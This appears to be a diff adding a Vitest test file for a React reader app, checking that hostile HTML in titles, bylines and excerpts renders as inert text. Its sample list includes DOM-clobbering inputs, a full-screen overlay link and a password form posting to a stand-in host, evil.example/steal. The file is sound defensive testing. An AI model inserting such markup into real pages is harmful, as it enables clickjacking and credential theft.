@@ -1,0 +1,87 @@
+// @vitest-environment jsdom
+// What content can carry into the views that show titles, names, labels and
+// excerpts: each must render without throwing, with no style, no form and no
+// link that can take the app's window away.
+import { cleanup, fireEvent, render } from "@testing-library/react";
+import type { ReactNode } from "react";
+import { afterEach, describe, expect, test, vi } from "vitest";
+import { ExcerptSummary } from "../views/article_cards/excerpt_summary";
+import { ArticleTitle } from "./article_title";
+import { authorName } from "./format";
+import { HtmlView, renderHtml } from "./html";
+import { htmlText, INLINE_TEXT } from "./sanitize";
+
+const hostile: [string, string, string][] = [
+  // [what, html, the text the reader gets]
+  ["a form whose input shadows nodeName", '<form><input name="nodeName"></form>Tom &amp; Ann', "Tom & Ann"],
+  [
+    "inputs shadowing attributes and parentNode",
+    '<form><input name="attributes"><input name="parentNode"></form>Hi',
+    "Hi",
+  ],
+  ["a clobbering image name", '<img name="getElementById" src="x">News', "News"],
+  [
+    "a fixed full-screen link",
+    '<a href="https://evil.example/" style="position:fixed;inset:0;z-index:2147483647">Win</a>',
+    "Win",
+  ],
+  [
+    "a posting form",
+    '<form action="https://evil.example/steal" method="post"><input type="password"><button formaction="https://evil.example/x">Go</button></form>',
+    "Go",
+  ],
+  ["a plain link", 'Read <a href="https://evil.example/">this</a>', "Read this"],
+  [
+    "a styled span with a class",
+    '<span class="cover" style="position:fixed;top:0">Big</span> news',
+    "Big news",
+  ],
+  ["a script", "Safe<script>window.hit=1</script>", "Safe"],
+];
+
+afterEach(() => {
+  cleanup();
+  vi.restoreAllMocks();
+});
+
+function shown(content: ReactNode): HTMLElement {
+  return render(<div data-testid="host">{content}</div>).container.firstElementChild as HTMLElement;
+}
+
+function expectInert(host: HTMLElement) {
+  expect(host.querySelector("form, input, button, [style], [class*=cover], script")).toBeNull();
+  for (const link of host.querySelectorAll("a")) expect(link.getAttribute("style")).toBeNull();
+}
+
+describe.each(hostile)("%s", (_what, html, text) => {
+  test("plain text: card names, bylines, shares, the lock screen", () => {
+    expect(htmlText(html)).toBe(text);
+    expect(authorName(html)).toBe(text);
+  });
+
+  test.each<[string, () => ReactNode]>([
+    ["a title", () => <ArticleTitle article={{ title: html }} isDark={false} fontSize={20} />],
+    ["a bar title or section name", () => renderHtml(html, INLINE_TEXT)],
+    ["the player's title", () => <HtmlView html={html} scope="kv-test" rules={{}} {...INLINE_TEXT} />],
+    ["a card's excerpt", () => <ExcerptSummary article={{ excerpt: html }} compact />],
+  ])("in %s: shown as inert text", (_view, view) => {
+    const host = shown(view());
+    expectInert(host);
+    expect(host.querySelector("a")).toBeNull();
+    expect(host.textContent?.replace(/\s+/g, " ").trim()).toBe(text);
+  });
+
+  test("in the article page's excerpt: links go to the app, never the window", () => {
+    const taps: string[] = [];
+    const host = shown(
+      <ExcerptSummary article={{ excerpt: html }} compact={false} onLinkTap={(url) => taps.push(url)} />,
+    );
+    expectInert(host);
+    for (const link of host.querySelectorAll("a")) {
+      const click = new MouseEvent("click", { bubbles: true, cancelable: true });
+      fireEvent(link, click);
+      expect(click.defaultPrevented).toBe(true);
+    }
+    expect(taps).toEqual(html.includes("<a href") ? ["https://evil.example/"] : []);
+  });
+});
